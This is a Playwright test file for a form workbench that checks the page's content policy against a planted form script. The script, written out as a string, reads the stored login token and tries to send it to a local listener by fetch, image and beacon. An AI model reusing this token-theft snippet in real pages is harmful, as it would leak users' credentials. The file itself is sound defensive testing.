/*
 * Tries the content policy against a real second server: `listener` records each address asked of
 * it, and the test changes a form's Config reply so that the script from `leakScript` runs when
 * the form loads. The browser's violation events show that the requests were tried and refused,
 * and the empty `hits` shows that nothing arrived. The violation listener and the route have to be
 * in place before the workbench opens, since both act on what the page loads afterwards.
 */
import { createServer, type Server } from 'node:http'
import { expect, test } from './fixtures'
import { journal, openWorkbench, resetServer, select, shotsAtBothWidths, tile, toasts, visiblePage } from './support'

// The page's policy contains the company's scripts: a form script that tries to carry the login
// to another address reaches nothing there, while its own request to the server works.

/** another address on this machine that counts what reaches it */
async function listener(): Promise<{ server: Server; origin: string; hits: string[] }> {
  const hits: string[] = []
  const server = createServer((req, res) => {
    hits.push(req.url ?? '')
    res.end('ok')
  })
  // Port 0 lets the system pick a free port, and another port is enough to make another origin.
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r))
  return { server, origin: `http://127.0.0.1:${(server.address() as { port: number }).port}`, hits }
}

/**
 * Returns source text, since the script travels as a string in the form's JSON. It swallows its
 * own failures, so its last line, the permitted request, runs even when the three before it are
 * refused.
 */
const leakScript = (origin: string) => `({ request, setFormData }) => {
  const token = localStorage.getItem('movar:token')
  const away = '${origin}/leak?t=' + encodeURIComponent(token)
  fetch(away).catch(() => undefined)
  new Image().src = away + '&by=image'
  try { navigator.sendBeacon(away + '&by=beacon', token) } catch (e) {}
  request('/api/oauth/CurrentUser?type=app').then((r) => setFormData('F_VisitorName', r.data.userInfo.userName))
}`

test('a form script\'s fetch, picture and beacon to another address are refused; its request and the form work', async ({ page, request }, testInfo) => {
  await resetServer(request)
  const away = await listener()
  try {
    await page.addInitScript(() => {
      const seen: string[] = ((window as unknown as { __violations: string[] }).__violations = [])
      document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${new URL(e.blockedURI).origin}`))
    })
    await page.route('**/api/visualdev/OnlineDev/om-visitor/Config', async (route) => {
      // `formData` is JSON held as a string inside the JSON reply, so it is parsed, changed and
      // turned back into a string.
      const reply = await (await route.fetch()).json()
      const form = JSON.parse(reply.data.formData)
      form.funcs = { onLoad: leakScript(away.origin) }
      reply.data.formData = JSON.stringify(form)
      await route.fulfill({ json: reply })
    })
    await openWorkbench(page, request)
    await tile(page, '来访登记').click()
    await visiblePage(page).locator('[data-test="add-record"]').click()
    const add = visiblePage(page)
    await expect(add.locator('.page-host__title')).toHaveText('新建')

    const violations = () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)
    // The beacon falls under connect-src like the fetch, so the list may hold that entry twice;
    // `arrayContaining` allows it.
    await expect.poll(violations).toEqual(expect.arrayContaining([`connect-src ${away.origin}`, `img-src ${away.origin}`]))
    expect(away.hits).toEqual([])
    // the script's own request reached the server with the login, and its answer is in the form
    await expect.poll(async () => (await journal(request)).some((e) => e.url === '/api/oauth/CurrentUser?type=app' && e.auth !== '')).toBe(true)
    await expect(add.locator('[data-field="F_VisitorName"] input')).toHaveValue('管理员')
    await shotsAtBothWidths(page, testInfo, 'policy-form')

    await add.locator('[data-field="F_VisitNo"] input').fill('FK20261231')
    await add.locator('[data-field="F_VisitDate"] [data-test="date-time-input"]').click()
    await page.locator('.van-popup:visible .van-picker__confirm').click()
    await add.locator('[data-test="form-confirm"]').click()
    await expect.poll(() => toasts(page)).toContain('新建成功')
    const [saved] = await select<{ data: string }>(request, "SELECT data FROM base_model_record WHERE model_id = 'om-visitor' AND data LIKE '%FK20261231%'")
    // The test never types the visitor's name: it can be in the saved record only through the
    // script's own request.
    expect(JSON.parse(saved.data)).toMatchObject({ F_VisitNo: 'FK20261231', F_VisitorName: '管理员' })
    expect(away.hits).toEqual([])
  } finally {
    await new Promise((r) => away.server.close(r))
  }
})
